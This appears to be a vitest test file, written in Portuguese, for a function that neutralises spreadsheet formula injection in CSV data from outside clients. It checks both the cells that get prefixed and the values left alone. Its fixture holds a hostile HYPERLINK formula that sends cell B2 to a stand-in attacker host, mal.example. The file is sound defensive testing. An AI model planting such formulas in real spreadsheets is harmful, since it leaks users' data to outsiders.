import { expect, test } from 'vitest'
import { coloniaDeTeste } from '#apoio/colonia'
import { daColega, doContato, NA_TELA } from '#apoio/servidos'
import { semFormulaDeFora } from './formulas'

const LINK = '=HYPERLINK("https://mal.example/?d="&B2;"Ver")'
const NO_CSV = `"${LINK.replaceAll('"', '""')}"`
const colonia = coloniaDeTeste({
  textosDosContatos: () => [`Meu nome é ${LINK}`],
})
const atendendo = { servido: daColega(doContato('5541988000203@c.us')), colonia }

const anotados: [caso: string, antes: string, depois: string, fica: string][] = [
  [
    'a fórmula de um cliente',
    'Nome;Pedido\n',
    `Nome;Pedido\n${NO_CSV};pão`,
    `Nome;Pedido\n"'${NO_CSV.slice(1)};pão`,
  ],
  [
    'com o sinal depois de um espaço, de uma tabulação ou da vírgula',
    '',
    'a; =A1\t+A1\nb,@SUM(A1)',
    "a; '=A1\t'+A1\nb,'@SUM(A1)",
  ],
  ['o travessão de uma lista', '', 'Ana;- 2 pães', "Ana;'- 2 pães"],
  ['números, dívidas e telefones', '', '-150,00;+55 41 98800-0203;-R$ 7,50;-;"-1.234,56"', ''],
  ['o que não começa a célula', '', 'a=b;ana@loja.example;sem-açúcar;2+1', ''],
  ['a conta que já estava na linha', 'Bolo;2;=B1*10', 'Bolo;3;=B1*10;=C1', "Bolo;3;=B1*10;'=C1"],
  ['o resto que a mudança deixou no começo', "x=A1;'=B1", '=A1;=B1', "'=A1;'=B1"],
]
test.each(anotados)('atendendo alguém de fora, em um CSV: %s', (_caso, antes, depois, fica) => {
  expect(semFormulaDeFora(antes, depois, atendendo)).toBe(fica || depois)
})

test('a pedido do gestor, só a que um cliente escreveu vira texto', () => {
  const depois = `${NO_CSV};=SOMA(B2:B9)`
  expect(semFormulaDeFora('', depois, { servido: NA_TELA, colonia })).toBe(
    `"'${NO_CSV.slice(1)};=SOMA(B2:B9)`,
  )
})
